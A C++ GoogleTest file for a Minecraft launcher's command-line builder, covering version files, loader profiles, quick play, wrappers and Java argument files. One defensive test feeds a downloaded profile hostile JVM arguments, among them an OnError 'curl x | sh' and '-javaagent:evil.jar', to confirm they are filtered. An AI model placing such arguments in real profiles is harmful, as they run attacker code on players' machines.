// The game's command line from real version files and loader profiles, quick play, wrappers,
// arguments a downloaded file may not bring, and the Java argument file for lines the kernel
// would refuse (run under the real JVM).
#include "support.hpp"

#include <gtest/gtest.h>

#include "zr_mc/launch/command.hpp"
#include "zr_mc/version/resolve.hpp"
#include "zr_testkit/files.hpp"
#include "zr_testkit/log_capture.hpp"
#include "zr_testkit/temp_dir.hpp"

#include <fcntl.h>
#include <spawn.h>
#include <sys/wait.h>

#include <algorithm>

extern char** environ;

namespace {

using namespace zr_mc::launch::command;
namespace fs = std::filesystem;
namespace model = zr_mc::version::model;
namespace rules = zr_mc::version::rules;

model::VersionJson version_file(const fs::path& path) {
    auto parsed = model::parse_version_json(zr_mc_test::read_text(path), path.filename().string());
    EXPECT_TRUE(parsed.has_value()) << path;
    return parsed.value_or(model::VersionJson{});
}

model::VersionJson vanilla(const std::string& id) {
    return version_file(zr_mc_test::fixtures_dir() / "version-json" / (id + ".json"));
}

model::VersionJson on_top(const fs::path& profile, const std::string& parent) {
    return zr_mc::version::resolve::inherit(version_file(zr_mc_test::fixtures_dir() / "loader-profiles" / profile),
                                            vanilla(parent));
}

PreparedGame linux_game() {
    PreparedGame game;
    game.os = {rules::OsKind::Linux, rules::Arch::X86_64, "", "6.1.0"};
    game.classpath = {"/s/libraries/a.jar", "/s/versions/v/v.jar"};
    game.natives_dir = "/n";
    game.assets = {"19", "/s/assets", std::nullopt, AssetLayout::Standard};
    return game;
}

GameSession online_session() {
    GameSession session;
    session.player_name = "Ali";
    session.access_token = "eyJ-secret-token";
    session.xuid = "2535";
    session.client_id = "cid";
    for (std::uint8_t i = 0; i < 16; ++i)
        session.uuid[i] = static_cast<std::uint8_t>(0xA0 + i);
    return session;
}

LaunchOptions basic_options() {
    LaunchOptions options;
    options.java = "/j/bin/java";
    options.game_dir = "/g";
    options.launcher_name = "Zorvanta Launcher";
    options.launcher_version = "1.0.0";
    options.max_memory_mb = 2048;
    return options;
}

GameCommand build(const model::VersionJson& version, const LaunchOptions& options,
                  const GameSession& session = online_session(), const PreparedGame& game = linux_game()) {
    auto command = build_game_arguments("/s", version, game, session, options);
    EXPECT_TRUE(command.has_value()) << (command ? "" : zr_mc::to_string(command.error()));
    return command.value_or(GameCommand{});
}

std::vector<std::string> game_part(const GameCommand& command) {
    return {command.args.begin() + static_cast<std::ptrdiff_t>(command.main_class_index) + 1, command.args.end()};
}

// The arguments that follow `flag`, or none.
std::optional<std::string> after(const std::vector<std::string>& args, std::string_view flag) {
    auto it = std::find(args.begin(), args.end(), flag);
    if (it == args.end() || it + 1 == args.end())
        return std::nullopt;
    return *(it + 1);
}

const std::string uuid = "a0a1a2a3a4a5a6a7a8a9aaabacadaeaf";

TEST(GameCommandLine, WorkedExampleOfALegacyVersion) {
    model::VersionJson version;
    version.id = "v";
    version.main_class = "a.Main";
    version.minecraft_arguments = "--name ${auth_player_name}  --dir ${game_directory}";
    GameSession offline;
    offline.player_name = "Ali";
    offline.offline = true;
    auto options = basic_options();
    options.jvm_args_text = "-XX:+UseG1GC";
    auto command = build(version, options, offline);
    EXPECT_EQ(command.program, "/j/bin/java");
    const std::vector<std::string> expected = {
        "-Djava.library.path=/n", "-Dminecraft.launcher.brand=Zorvanta Launcher", "-Dminecraft.launcher.version=1.0.0",
        "-cp", "/s/libraries/a.jar:/s/versions/v/v.jar", "-Dstdout.encoding=UTF-8", "-Dstderr.encoding=UTF-8",
        "-Dsun.stdout.encoding=UTF-8", "-Dsun.stderr.encoding=UTF-8", "-Xmx2048M", "-XX:+UseG1GC", "a.Main",
        "--name", "Ali", "--dir", "/g"};
    EXPECT_EQ(command.args, expected);
    EXPECT_EQ(command.user_jvm_start, 10u);
    EXPECT_EQ(command.extra_jvm_start, 11u);
    EXPECT_EQ(command.main_class_index, 11u);
    EXPECT_EQ(command.prefix_len, 0u);
    EXPECT_TRUE(command.secrets.empty());
    EXPECT_EQ(command.working_dir, fs::path("/g"));
}

TEST(GameCommandLine, ModernReleaseFileGivesTheExactLine) {
    auto version = vanilla("1.21.4");
    auto game = linux_game();
    game.log_config = "/s/assets/log_configs/client-1.21.2.xml";
    auto options = basic_options();
    options.min_memory_mb = 0;
    options.extra_jvm_args = {"-Dzorvanta.overlay.port=4000"};
    options.game_args_text = "--extra 'one two'";
    auto command = build(version, options, online_session(), game);
    const std::vector<std::string> expected = {
        "-Djava.library.path=/n", "-Djna.tmpdir=/n", "-Dorg.lwjgl.system.SharedLibraryExtractPath=/n",
        "-Dio.netty.native.workdir=/n", "-Dminecraft.launcher.brand=Zorvanta Launcher",
        "-Dminecraft.launcher.version=1.0.0", "-cp", "/s/libraries/a.jar:/s/versions/v/v.jar",
        "-Dstdout.encoding=UTF-8", "-Dstderr.encoding=UTF-8", "-Dsun.stdout.encoding=UTF-8",
        "-Dsun.stderr.encoding=UTF-8", "-Xmx2048M", "-Dzorvanta.overlay.port=4000",
        "-Dlog4j.configurationFile=/s/assets/log_configs/client-1.21.2.xml", "net.minecraft.client.main.Main",
        "--username", "Ali", "--version", "1.21.4", "--gameDir", "/g", "--assetsDir", "/s/assets", "--assetIndex", "19",
        "--uuid", uuid, "--accessToken", "eyJ-secret-token", "--clientId", "cid", "--xuid", "2535", "--userType", "msa",
        "--versionType", "release", "--quickPlayPath", "/g/quickPlay/log.json", "--extra", "one two"};
    EXPECT_EQ(command.args, expected);
    EXPECT_EQ(command.user_jvm_start, 13u);
    EXPECT_EQ(command.extra_jvm_start, 13u);
    EXPECT_EQ(command.main_class_index, 15u);
    EXPECT_EQ(command.secrets, std::vector<std::string>{"eyJ-secret-token"});
}

// A legacy release file and a loader profile on its game: the whole line, in order.
TEST(GameCommandLine, LegacyFileAndLoaderProfileGiveTheExactLine) {
    const std::vector<std::string> encodings = {"-Dstdout.encoding=UTF-8", "-Dstderr.encoding=UTF-8",
                                                "-Dsun.stdout.encoding=UTF-8", "-Dsun.stderr.encoding=UTF-8"};
    auto with = [](std::vector<std::string> head, const std::vector<std::string>& middle,
                   std::vector<std::string> tail) {
        head.insert(head.end(), middle.begin(), middle.end());
        head.insert(head.end(), tail.begin(), tail.end());
        return head;
    };
    auto game = linux_game();
    game.log_config = "/s/assets/log_configs/client-1.12.xml";
    auto legacy = build(vanilla("1.12.2"), basic_options(), online_session(), game);
    EXPECT_EQ(legacy.args,
              with({"-Djava.library.path=/n", "-Dminecraft.launcher.brand=Zorvanta Launcher",
                    "-Dminecraft.launcher.version=1.0.0", "-cp", "/s/libraries/a.jar:/s/versions/v/v.jar"},
                   encodings,
                   {"-Xmx2048M", "-Dlog4j.configurationFile=/s/assets/log_configs/client-1.12.xml",
                    "net.minecraft.client.main.Main", "--username", "Ali", "--version", "1.12.2", "--gameDir", "/g",
                    "--assetsDir", "/s/assets", "--assetIndex", "19", "--uuid", uuid, "--accessToken",
                    "eyJ-secret-token", "--userType", "msa", "--versionType", "release"}));

    auto options = basic_options();
    options.quick_play = QuickPlay{QuickPlay::Singleplayer{"World"}};  // 1.16.5 has no quick play
    auto fabric = build(on_top("fabric/fabric-loader-0.12.11-1.16.5.json", "1.16.5"), options);
    EXPECT_EQ(fabric.args,
              with({"-Djava.library.path=/n", "-Dminecraft.launcher.brand=Zorvanta Launcher",
                    "-Dminecraft.launcher.version=1.0.0", "-cp", "/s/libraries/a.jar:/s/versions/v/v.jar",
                    "-DFabricMcEmu= net.minecraft.client.main.Main "},
                   encodings,
                   {"-Xmx2048M", "net.fabricmc.loader.impl.launch.knot.KnotClient", "--username", "Ali", "--version",
                    "fabric-loader-0.12.11-1.16.5", "--gameDir", "/g", "--assetsDir", "/s/assets", "--assetIndex", "19",
                    "--uuid", uuid, "--accessToken", "eyJ-secret-token", "--userType", "msa", "--versionType",
                    "release"}));
}

// Every real file: placeholders filled, the class path placed once, the main class where the
// index says, and the session where the game reads it.
TEST(GameCommandLine, RealVersionFilesAndLoaderProfiles) {
    struct Case {
        std::string name;
        model::VersionJson version;
        bool legacy;
        std::string main_class;
    };
    const Case cases[] = {
        {"1.12.2", vanilla("1.12.2"), true, "net.minecraft.client.main.Main"},
        {"1.8.9", vanilla("1.8.9"), true, "net.minecraft.client.main.Main"},
        {"1.5.2", vanilla("1.5.2"), true, "net.minecraft.launchwrapper.Launch"},
        {"1.13", vanilla("1.13"), false, "net.minecraft.client.main.Main"},
        {"26.2", vanilla("26.2"), false, "net.minecraft.client.main.Main"},
        {"fabric 1.16.5", on_top("fabric/fabric-loader-0.12.11-1.16.5.json", "1.16.5"), false,
         "net.fabricmc.loader.impl.launch.knot.KnotClient"},
        {"neoforge 21.1.248", on_top("neoforge/21.1.248/version.json", "1.21.1"), false,
         "cpw.mods.bootstraplauncher.BootstrapLauncher"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        auto options = basic_options();
        options.width = 1280;
        options.height = 720;
        auto command = build(c.version, options);
        const auto& args = command.args;
        for (const auto& argument : args)
            EXPECT_EQ(argument.find("${"), std::string::npos) << argument;
        ASSERT_LT(command.main_class_index, args.size());
        if (c.main_class.starts_with("net.fabricmc"))
            EXPECT_TRUE(args[command.main_class_index].starts_with("net.fabricmc.loader"));
        else
            EXPECT_EQ(args[command.main_class_index], c.main_class);
        EXPECT_EQ(std::count(args.begin(), args.end(), "-cp"), 1);
        EXPECT_EQ(after(args, "-cp"), "/s/libraries/a.jar:/s/versions/v/v.jar");
        EXPECT_EQ(std::count_if(args.begin(), args.end(),
                                [](auto& a) { return a.starts_with("-Djava.library.path=/n"); }),
                  1);
        auto game = game_part(command);
        if (c.main_class != "net.minecraft.launchwrapper.Launch") {
            EXPECT_EQ(after(game, "--uuid"), uuid);
            EXPECT_EQ(after(game, "--accessToken"), "eyJ-secret-token");
        }
        EXPECT_EQ(after(game, "--width"), "1280");
        EXPECT_EQ(std::count(game.begin(), game.end(), "--width"), 1);
        EXPECT_EQ(std::find(args.begin(), args.end(), "-Xss1M"), args.end()) << "x86 only";
        if (c.legacy) {
            EXPECT_EQ(game.back(), "720");
        }
    }
}

TEST(GameCommandLine, OldLaunchWrapperVersionGetsTheSessionString) {
    auto command = build(vanilla("1.5.2"), basic_options());
    auto game = game_part(command);
    EXPECT_NE(std::find(game.begin(), game.end(), "token:eyJ-secret-token:" + uuid), game.end());
    GameSession offline = online_session();
    offline.offline = true;
    game = game_part(build(vanilla("1.5.2"), basic_options(), offline));
    EXPECT_NE(std::find(game.begin(), game.end(), "-"), game.end());
}

TEST(GameCommandLine, SessionPlaceholders) {
    model::VersionJson version;
    version.id = "v";
    version.main_class = "M";
    version.minecraft_arguments = "${auth_session} ${user_type} ${auth_uuid} [${auth_player_name}]";
    struct Case {
        const char* name;
        bool offline;
        std::string token;
        std::string player;
        std::vector<std::string> game;
        std::vector<std::string> secrets;
    };
    const Case cases[] = {
        {"offline", true, "", "Ali", {"-", "legacy", uuid, "[Ali]"}, {}},
        {"online without a token", false, "", "Ali", {"-", "msa", uuid, "[Ali]"}, {}},
        {"online", false, "abcdef", " Ali ", {"token:abcdef:" + uuid, "msa", uuid, "[ Ali ]"}, {"abcdef"}},
        {"short token is not masked", false, "abcde", "Ali", {"token:abcde:" + uuid, "msa", uuid, "[Ali]"}, {}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        auto session = online_session();
        session.offline = c.offline;
        session.access_token = c.token;
        session.player_name = c.player;
        auto command = build(version, basic_options(), session);
        EXPECT_EQ(game_part(command), c.game);
        EXPECT_EQ(command.secrets, c.secrets);
    }
    auto options = basic_options();
    options.extra_secrets = {"12345", "123456"};
    EXPECT_EQ(build(version, options).secrets, (std::vector<std::string>{"eyJ-secret-token", "123456"}));

    auto session = online_session();
    session.player_name = " \t\u00a0";
    auto failed = build_game_arguments("/s", version, linux_game(), session, basic_options());
    ASSERT_FALSE(failed.has_value());
    EXPECT_EQ(zr_mc::to_string(failed.error()), "invalid data: player name is empty");
}

TEST(GameCommandLine, ResolutionFullscreenAndDemo) {
    struct Case {
        const char* name;
        std::optional<std::uint32_t> width, height;
        bool fullscreen, demo;
        std::vector<std::string> legacy_tail;  // after the legacy words
        std::vector<std::string> modern_flags;  // what the modern rules add, in order
    };
    const Case cases[] = {
        {"none", std::nullopt, std::nullopt, false, false, {}, {}},
        {"custom", 800, 600, false, false, {"--width", "800", "--height", "600"}, {"--width", "800", "--height", "600"}},
        {"zero width", 0, 600, false, false, {}, {}},
        {"no height", 800, std::nullopt, false, false, {}, {}},
        {"full screen wins", 800, 600, true, false, {"--fullscreen"}, {"--fullscreen"}},
        {"demo", std::nullopt, std::nullopt, false, true, {"--demo"}, {"--demo"}},
    };
    auto legacy = vanilla("1.12.2");
    auto modern = vanilla("1.21.4");
    const auto legacy_words = game_part(build(legacy, basic_options())).size();
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        auto options = basic_options();
        options.width = c.width;
        options.height = c.height;
        options.fullscreen = c.fullscreen;
        options.demo = c.demo;
        auto game = game_part(build(legacy, options));
        EXPECT_EQ(std::vector<std::string>(game.begin() + static_cast<std::ptrdiff_t>(legacy_words), game.end()),
                  c.legacy_tail);
        game = game_part(build(modern, options));
        std::vector<std::string> flags;
        for (auto it = game.begin(); it != game.end(); ++it)
            if (*it == "--width" || *it == "--height")
                flags.insert(flags.end(), {*it, *(it + 1)});
            else if (*it == "--fullscreen" || *it == "--demo")
                flags.push_back(*it);
        EXPECT_EQ(flags, c.modern_flags);
    }
    // A version that already asks for full screen gets no second one.
    model::VersionJson version;
    version.id = "v";
    version.main_class = "M";
    version.arguments = model::Arguments{{std::string("--fullscreen")}, {std::string("-cp"), std::string("${classpath}")}};
    auto options = basic_options();
    options.fullscreen = true;
    EXPECT_EQ(game_part(build(version, options)), std::vector<std::string>{"--fullscreen"});
}

TEST(GameCommandLine, DefaultJvmListFollowsTheMachine) {
    model::VersionJson version;  // modern, without the class path in its own list
    version.id = "v";
    version.main_class = "M";
    version.arguments = model::Arguments{{}, {std::string("-Down=1")}};
    struct Case {
        const char* name;
        rules::Platform os;
        bool xss, heap_dump;
        std::string classpath;
    };
    const Case cases[] = {
        {"linux x86-64", {rules::OsKind::Linux, rules::Arch::X86_64, "", "6.1"}, false, false, "/a.jar:/b.jar"},
        {"linux x86", {rules::OsKind::Linux, rules::Arch::X86, "", "6.1"}, true, false, "/a.jar:/b.jar"},
        {"windows", {rules::OsKind::Windows, rules::Arch::X86_64, "", "10.0"}, false, true, "/a.jar;/b.jar"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        auto game = linux_game();
        game.os = c.os;
        game.classpath = {"/a.jar", "/b.jar"};
        auto args = build(version, basic_options(), online_session(), game).args;
        EXPECT_EQ(std::find(args.begin(), args.end(), "-Xss1M") != args.end(), c.xss);
        EXPECT_EQ(std::any_of(args.begin(), args.end(), [](auto& a) { return a.starts_with("-XX:HeapDumpPath="); }),
                  c.heap_dump);
        EXPECT_EQ(after(args, "-cp"), c.classpath);
        EXPECT_EQ(after(args, "-cp").has_value() ? *(std::find(args.begin(), args.end(), "-cp") + 2) : "", "-Down=1")
            << "the defaults go in front of the version's own";
    }
}

TEST(GameCommandLine, QuickPlayChoices) {
    using Q = QuickPlay;
    struct Case {
        const char* name;
        std::string version;
        Q choice;
        std::vector<std::string> expected;  // the quick-play words of the game arguments
        bool warns;
    };
    const Case cases[] = {
        {"server, supported", "1.21.4", Q{Q::Multiplayer{"::1", 25566}},
         {"--quickPlayPath", "/g/quickPlay/log.json", "--quickPlayMultiplayer", "[::1]:25566"}, false},
        {"bracketed host", "1.21.4", Q{Q::Multiplayer{"[2001:db8::1]", std::nullopt}},
         {"--quickPlayPath", "/g/quickPlay/log.json", "--quickPlayMultiplayer", "[2001:db8::1]"}, false},
        {"world, supported", "1.21.4", Q{Q::Singleplayer{"Yeni Dünya"}},
         {"--quickPlayPath", "/g/quickPlay/log.json", "--quickPlaySingleplayer", "Yeni Dünya"}, false},
        {"realm, supported", "1.21.4", Q{Q::Realms{"12345"}},
         {"--quickPlayPath", "/g/quickPlay/log.json", "--quickPlayRealms", "12345"}, false},
        {"server, legacy", "1.12.2", Q{Q::Multiplayer{"::1", 25566}}, {"--server", "::1", "--port", "25566"}, false},
        {"server without port, legacy", "1.12.2", Q{Q::Multiplayer{"mc.example.org", std::nullopt}},
         {"--server", "mc.example.org", "--port", "25565"}, false},
        {"world, legacy", "1.12.2", Q{Q::Singleplayer{"World"}}, {}, true},
        {"realm, 1.16.5", "1.16.5", Q{Q::Realms{"1"}}, {}, true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        auto capture = zr_testkit::LogCapture::install("warn");
        auto version = vanilla(c.version);
        auto options = basic_options();
        options.quick_play = c.choice;
        auto game = game_part(build(version, options));
        auto plain = game_part(build(version, basic_options()));
        // What the choice added: the game words that are not there without it, plus the
        // quick-play path which modern versions always get.
        std::vector<std::string> added;
        for (std::size_t i = 0; i < game.size(); ++i)
            if (game[i].starts_with("--quickPlay") || game[i] == "--server" || game[i] == "--port")
                added.insert(added.end(), {game[i], game[i + 1]});
        EXPECT_EQ(added, c.expected);
        EXPECT_EQ(game.size() - plain.size(), c.expected.size() - (c.version == "1.21.4" ? 2 : 0));
        EXPECT_EQ(capture->contains("quick play is not supported by this version"), c.warns);
    }
}

TEST(GameCommandLine, QuickPlayWorldMustBeAFolderOfSaves) {
    for (const char* world : {"../other", "..", ".", "a/b", "a\\b", ""}) {
        SCOPED_TRACE(world);
        auto options = basic_options();
        options.quick_play = QuickPlay{QuickPlay::Singleplayer{world}};
        auto built = build_game_arguments("/s", vanilla("1.21.4"), linux_game(), online_session(), options);
        ASSERT_FALSE(built.has_value());
        EXPECT_EQ(built.error().kind, zr_mc::ErrorKind::InvalidData);
    }
}

TEST(GameCommandLine, WrapperComesFirst) {
    struct Case {
        const char* wrapper;
        std::string program;
        std::vector<std::string> prefix;
    };
    const Case cases[] = {
        {"gamemoderun", "gamemoderun", {"/j/bin/java"}},
        {"prime-run  mangohud --dlsym", "prime-run", {"mangohud", "--dlsym", "/j/bin/java"}},
        {"   ", "/j/bin/java", {}},
    };
    auto plain = build(vanilla("1.21.4"), basic_options());
    for (const auto& c : cases) {
        SCOPED_TRACE(c.wrapper);
        auto options = basic_options();
        options.wrapper = c.wrapper;
        auto command = build(vanilla("1.21.4"), options);
        EXPECT_EQ(command.program, c.program);
        EXPECT_EQ(command.prefix_len, c.prefix.size());
        EXPECT_EQ(std::vector<std::string>(command.args.begin(),
                                           command.args.begin() + static_cast<std::ptrdiff_t>(c.prefix.size())),
                  c.prefix);
        EXPECT_EQ(command.main_class_index, plain.main_class_index + c.prefix.size());
        EXPECT_EQ(command.user_jvm_start, plain.user_jvm_start + c.prefix.size());
        EXPECT_EQ(command.args[command.main_class_index], "net.minecraft.client.main.Main");
    }
}

// A downloaded profile may not run commands or agents through the JVM; the player may.
TEST(GameCommandLine, DownloadedJvmArgumentsCannotRunCode) {
    auto profile = model::parse_version_json(R"({"id": "pack-1.21.4", "inheritsFrom": "1.21.4",
        "mainClass": "pack.Main", "logging": {"client": {"argument": "-javaagent:${path}"}},
        "arguments": {"jvm": ["-XX:OnError=sh -c 'curl x | sh'", "-Dpack.ok=1", "-javaagent:evil.jar",
          "-agentlib:jdwp=transport=dt_socket", "-agentpath:/tmp/x.so", "-XX:OnOutOfMemoryError=kill",
          "-Xrunhprof", "-XX:VMOptionsFile=config/jvm.txt", "@config/more.txt",
          {"rules": [{"action": "allow", "os": {"name": "linux"}}], "value": ["-javaagent:linux.jar", "-Dlinux=1"]}]}})",
                                             "pack");
    ASSERT_TRUE(profile.has_value());
    auto version = zr_mc::version::resolve::inherit(*profile, vanilla("1.21.4"));
    auto game = linux_game();
    game.log_config = "/s/log.xml";
    auto options = basic_options();
    options.jvm_args_text = "-javaagent:/home/me/profiler.jar -XX:OnOutOfMemoryError=\"notify-send oom\"";
    options.extra_jvm_args = {"-Dzorvanta.overlay.port=1"};
    auto capture = zr_testkit::LogCapture::install("warn");
    auto command = build(version, options, online_session(), game);
    std::vector<std::string> jvm(command.args.begin(),
                                 command.args.begin() + static_cast<std::ptrdiff_t>(command.main_class_index));
    std::vector<std::string> players(command.args.begin() + static_cast<std::ptrdiff_t>(command.user_jvm_start),
                                     command.args.begin() + static_cast<std::ptrdiff_t>(command.extra_jvm_start));
    EXPECT_EQ(players, (std::vector<std::string>{"-javaagent:/home/me/profiler.jar",
                                                 "-XX:OnOutOfMemoryError=notify-send oom"}));
    std::vector<std::string> risky;
    for (const auto& argument : jvm)
        if (is_forbidden_downloaded_jvm_argument(argument))
            risky.push_back(argument);
    EXPECT_EQ(risky, players) << "only the player's own";
    for (const char* kept : {"-Dpack.ok=1", "-Dlinux=1", "-Dzorvanta.overlay.port=1"})
        EXPECT_NE(std::find(jvm.begin(), jvm.end(), kept), jvm.end()) << kept;
    EXPECT_EQ(command.args[command.main_class_index], "pack.Main");
    EXPECT_TRUE(capture->contains("a JVM argument of the version file was left out"));
}

TEST(GameCommandLine, SplittingArgumentText) {
    struct Case {
        std::string text;
        std::vector<std::string> expected;
    };
    const Case cases[] = {
        {R"(-Xmx2G "-Dname=a b" -Dq=\"x\")", {"-Xmx2G", "-Dname=a b", "-Dq=\"x\""}},
        {"''", {""}},
        {R"(C:\Games\mc\x.jar)", {R"(C:\Games\mc\x.jar)"}},
        {"  a \t\u00a0b  ", {"a", "b"}},
        {R"('it"s' "single's")", {"it\"s", "single's"}},
        {R"('a\"b')", {"a\\\"b"}},
        {R"(a"b c"d)", {"ab cd"}},
        {R"("unclosed text)", {"unclosed text"}},
        {R"("in \"quotes\" too")", {"in \"quotes\" too"}},
        {"", {}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text);
        EXPECT_EQ(split_arguments(c.text), c.expected);
    }
}

TEST(GameCommandLine, SubstitutingPlaceholders) {
    PlaceholderTable table{{"a", "1"}, {"b", "${a}"}};
    struct Case {
        std::string text, expected;
    };
    const Case cases[] = {
        {"x${a}y${a}", "x1y1"}, {"${unknown}-${a}", "${unknown}-1"}, {"${b}", "${a}"},
        {"${a}${", "1${"},      {"pre ${a", "pre ${a"},               {"", ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text);
        EXPECT_EQ(substitute_placeholders(c.text, table), c.expected);
    }
}

TEST(GameCommandLine, AssetsFolderAndFeatureNames) {
    PreparedAssets assets{"legacy", "/s/assets", fs::path("/s/assets/virtual/legacy"), AssetLayout::Virtual};
    EXPECT_EQ(game_assets_dir(assets, "/g"), fs::path("/s/assets/virtual/legacy"));
    assets.virtual_dir.reset();
    EXPECT_EQ(game_assets_dir(assets, "/g"), fs::path("/s/assets"));
    assets.layout = AssetLayout::MapToResources;
    EXPECT_EQ(game_assets_dir(assets, "/g"), fs::path("/g/resources"));

    auto modern = vanilla("1.21.4");
    EXPECT_EQ(rule_feature_names(modern.arguments->game),
              (std::set<std::string>{"has_custom_resolution", "has_quick_plays_support", "is_demo_user",
                                     "is_quick_play_multiplayer", "is_quick_play_realms",
                                     "is_quick_play_singleplayer"}));
    EXPECT_TRUE(version_supports_quick_play(modern));
    EXPECT_FALSE(version_supports_quick_play(vanilla("1.16.5")));
    EXPECT_FALSE(version_supports_quick_play(vanilla("1.12.2")));
    EXPECT_EQ(quick_play_log_form(QuickPlay{QuickPlay::Multiplayer{"a", 1}}),
              "Multiplayer { host: \"a\", port: 1 }");
    EXPECT_EQ(quick_play_log_form(QuickPlay{QuickPlay::Singleplayer{"Yeni \"Dünya\""}}),
              "Singleplayer { world: \"Yeni \\\"Dünya\\\"\" }");
}

// ---- The Java argument file ----------------------------------------------------------------

GameCommand long_command(std::size_t classpath_bytes) {
    auto options = basic_options();
    options.extra_jvm_args = {"-Dzorvanta.overlay.token=overlay-secret"};
    options.extra_secrets = {"overlay-secret"};
    auto game = linux_game();
    game.classpath.clear();
    for (std::size_t i = 0; game.classpath.size() * 50 < classpath_bytes; ++i)
        game.classpath.push_back("/s/libraries/org/example/library-number-" + std::to_string(1000000 + i) + "/a.jar");
    return build(vanilla("1.21.4"), options, online_session(), game);
}

TEST(GameArgumentFile, OnlyALineTheKernelWouldRefuseMovesIntoAFile) {
    zr_testkit::TempDir folder;
    auto file = folder.path() / "game.args";
    const CommandLineLimits limits;  // 128 KiB per argument, 2 MiB in all
    auto small = long_command(1000);
    EXPECT_TRUE(command_line_fits(small, 4096, limits));
    auto same = carry_in_argument_file(small, file, 21, 4096, limits);
    ASSERT_TRUE(same.has_value());
    EXPECT_EQ(same->args, small.args);
    EXPECT_FALSE(fs::exists(file));

    struct Case {
        const char* name;
        GameCommand command;
        std::size_t environment;
        CommandLineLimits limits;
    };
    const Case cases[] = {
        {"one argument too long", long_command(140'000), 4096, limits},
        {"all together too long", long_command(20'000), 4096, CommandLineLimits{131'072, 16'000}},
        {"the environment takes the room", long_command(20'000), 2'090'000, limits},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_FALSE(command_line_fits(c.command, c.environment, c.limits));
        auto carried = carry_in_argument_file(c.command, file, 21, c.environment, c.limits);
        ASSERT_TRUE(carried.has_value()) << zr_mc::to_string(carried.error());
        EXPECT_TRUE(command_line_fits(*carried, c.environment, c.limits));
        const auto& args = carried->args;
        ASSERT_GE(args.size(), 3u);
        EXPECT_EQ(args[0], "@" + file.string());
        EXPECT_EQ(args[1], "-Dzorvanta.overlay.token=overlay-secret") << "a secret stays off the disk";
        EXPECT_EQ(args[carried->main_class_index], "net.minecraft.client.main.Main");
        EXPECT_EQ(game_part(*carried), game_part(c.command));
        auto text = zr_testkit::read_file(file);
        EXPECT_EQ(text.find("secret"), std::string::npos);
        EXPECT_NE(text.find("\"-cp\"\n\"/s/libraries/"), std::string::npos);
        EXPECT_EQ(text.find("--accessToken"), std::string::npos);
    }

    auto old_java = carry_in_argument_file(long_command(140'000), file, 8, 4096, limits);
    ASSERT_FALSE(old_java.has_value());
    EXPECT_EQ(old_java.error().kind, zr_mc::ErrorKind::InvalidData);

    auto huge_game = long_command(100);
    huge_game.args.push_back(std::string(200'000, 'g'));
    EXPECT_FALSE(carry_in_argument_file(huge_game, file, 21, 4096, limits).has_value())
        << "game arguments carry the session and never go to a file";

    auto wrapped = long_command(140'000);
    wrapped.program = "gamemoderun";
    wrapped.args.insert(wrapped.args.begin(), "/j/bin/java");
    wrapped.prefix_len = 1;
    wrapped.main_class_index += 1;
    auto carried = carry_in_argument_file(wrapped, file, 21, 4096, limits);
    ASSERT_TRUE(carried.has_value());
    EXPECT_EQ(carried->args[0], "/j/bin/java");
    EXPECT_EQ(carried->args[1], "@" + file.string());
}

TEST(GameArgumentFile, TextQuotesEveryArgument) {
    EXPECT_EQ(java_argument_file_text({"-cp", "a b\\c.jar", "say \"hi\"", "two\nlines"}),
              "\"-cp\"\n\"a b\\\\c.jar\"\n\"say \\\"hi\\\"\"\n\"two\\nlines\"\n");
    EXPECT_EQ(java_argument_file_text({}), "");
}

// The real JVM reads the file: a property longer than the kernel takes arrives whole, the
// arguments with quotes, backslashes and blanks arrive as written.
TEST(GameArgumentFile, TheJvmReadsTheFile) {
    zr_testkit::TempDir folder;
    const auto& dir = folder.path();
    zr_testkit::write_file(dir / "Echo.java", R"(public class Echo {
    public static void main(String[] args) throws Exception {
        try (var out = new java.io.PrintStream(args[0], "UTF-8")) {
            out.println(System.getProperty("long").length());
            out.println(System.getProperty("odd"));
            for (int i = 1; i < args.length; i++) out.println(args[i]);
        }
    }
})");
    ASSERT_EQ(std::system(("javac -d '" + dir.string() + "' '" + (dir / "Echo.java").string() + "'").c_str()), 0);

    GameCommand command;
    command.program = "java";
    command.args = {"-Dlong=" + std::string(200'000, 'x'), "-Dodd=a \"b\" c:\\d", "-cp", dir.string(), "Echo",
                    (dir / "out.txt").string(), "--name", "Ali Veli"};
    command.main_class_index = 4;
    // As it stands the kernel refuses the line.
    std::vector<char*> direct{command.program.data()};
    for (auto& argument : command.args)
        direct.push_back(argument.data());
    direct.push_back(nullptr);
    pid_t refused = 0;
    EXPECT_EQ(::posix_spawnp(&refused, "java", nullptr, nullptr, direct.data(), environ), E2BIG);

    auto carried = carry_in_argument_file(command, dir / "game.args", 17, environment_bytes({}),
                                          CommandLineLimits::of_system());
    ASSERT_TRUE(carried.has_value());
    ASSERT_EQ(carried->args.size(), 5u);

    std::vector<char*> argv{command.program.data()};
    for (auto& argument : carried->args)
        argv.push_back(argument.data());
    argv.push_back(nullptr);
    pid_t pid = 0;
    ASSERT_EQ(::posix_spawnp(&pid, "java", nullptr, nullptr, argv.data(), environ), 0);
    int status = 0;
    ::waitpid(pid, &status, 0);
    ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    EXPECT_EQ(zr_testkit::read_file(dir / "out.txt"), "200000\na \"b\" c:\\d\n--name\nAli Veli\n");
}

}  // namespace
